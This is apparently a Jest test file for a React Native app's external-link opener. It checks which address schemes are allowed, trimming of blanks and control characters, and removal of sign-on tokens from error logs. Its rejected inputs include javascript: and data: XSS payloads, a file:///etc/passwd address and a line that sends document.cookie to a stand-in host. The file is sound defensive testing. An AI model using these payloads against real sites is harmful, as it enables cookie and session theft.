import { Linking } from 'react-native';

import { openableAddress } from './addresses';
import { browser } from './index.native';
import type { ExternalBrowser } from './types';

// Jest resolves the phone files first; the web layer is loaded by its own file name.
const webBrowser = (jest.requireActual('./index.ts') as { browser: ExternalBrowser }).browser;

// A null means the address is refused. Accepted addresses lose blanks and control characters at
// their ends but keep their letter case; a web scheme without its two slashes, such as
// "https:a.example", is refused like a relative path.
describe('which addresses leave the app', () => {
  test.each([
    ['https://a.example/page?x=1', 'https://a.example/page?x=1'],
    ['http://a.example', 'http://a.example'],
    ['HTTPS://A.example/Mixed', 'HTTPS://A.example/Mixed'],
    ['HtTp://a.example', 'HtTp://a.example'],
    ['mailto:desk@b.example', 'mailto:desk@b.example'],
    ['MAILTO:desk@b.example?subject=Hi', 'MAILTO:desk@b.example?subject=Hi'],
    ['tel:+15551234567', 'tel:+15551234567'],
    ['   https://a.example  ', 'https://a.example'],
    ['\n\t https://a.example', 'https://a.example'],
    ['\u0000https://a.example', 'https://a.example'],
    ['javascript:alert(1)', null],
    ['JavaScript:alert(1)', null],
    ['  javascript:alert(document.cookie)', null],
    ['java\nscript:alert(1)', null],
    ['\u0001javascript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['DATA:text/html;base64,PHNjcmlwdD4=', null],
    ['vbscript:msgbox(1)', null],
    ['file:///etc/passwd', null],
    ['blob:https://a.example/0f0e', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['https:a.example', null],
    ['http:/a.example', null],
    ['//a.example/page', null],
    ['www.a.example', null],
    ['/relative/page', null],
    ['', null],
    ['   ', null],
  ])('%j opens as %j', (url, expected) => {
    expect(openableAddress(url)).toBe(expected);
  });
});

describe('opening an address outside the app', () => {
  let log: jest.SpyInstance;
  beforeEach(() => {
    log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
  });
  afterEach(() => {
    log.mockRestore();
    // This puts the real Linking.openURL back, so one test's stubbed result does not reach the
    // next.
    jest.restoreAllMocks();
    jest.clearAllMocks();
  });
  // Joins the arguments of a console call into one text, giving one entry per logged line.
  const logged = () => log.mock.calls.map((call) => call.join(' '));

  it('logs a failed open without the query, where a sign-on address carries its token', async () => {
    const address = 'http://127.0.0.1:8080/masc27/ssologin.cfm?ID=7&tokentype=MobileApp&token=secret-token-1&uuid=u&uid=4';
    // The error quotes the whole address, token included, so the exact comparison below fails if
    // either the message or the query reaches the log.
    jest.spyOn(Linking, 'openURL').mockRejectedValueOnce(new Error(`Could not open URL '${address}': No Activity found`));
    expect(await browser.openExternal(address)).toBe(false);
    expect(logged()).toEqual(['Open link error: {"name":"Error","address":"http://127.0.0.1:8080/masc27/ssologin.cfm"}']);
  });

  it('on a phone, refuses a script address and hands a padded web address on without its blanks', async () => {
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    expect(await browser.openExternal(' JavaScript:fetch("//x.example/?"+document.cookie)')).toBe(false);
    // Has to come before the accepted address below, because the same spy goes on to record that
    // call.
    expect(open).not.toHaveBeenCalled();
    expect(logged()).toEqual(['Open link error: {"name":"RefusedAddress","scheme":"javascript"}']);

    expect(await browser.openExternal('  tel:+15551234567 ')).toBe(true);
    expect(open).toHaveBeenCalledWith('tel:+15551234567');
  });

  it('on the web, opens no tab for a data or script address, and a new tab without opener for a web page', async () => {
    const open = jest.fn(() => null);
    const original = window.open;
    window.open = open as unknown as typeof window.open;
    try {
      expect(await webBrowser.openExternal('data:text/html,<script>alert(1)</script>')).toBe(false);
      expect(await webBrowser.openExternal('javascript:alert(1)')).toBe(false);
      expect(open).not.toHaveBeenCalled();
      expect(logged()).toEqual(['Open link error: {"name":"RefusedAddress","scheme":"data"}', 'Open link error: {"name":"RefusedAddress","scheme":"javascript"}']);

      expect(await webBrowser.openExternal('\thttps://venue.example/guide')).toBe(true);
      expect(open).toHaveBeenCalledWith('https://venue.example/guide', '_blank', 'noopener,noreferrer');
    } finally {
      window.open = original;
    }
  });
});
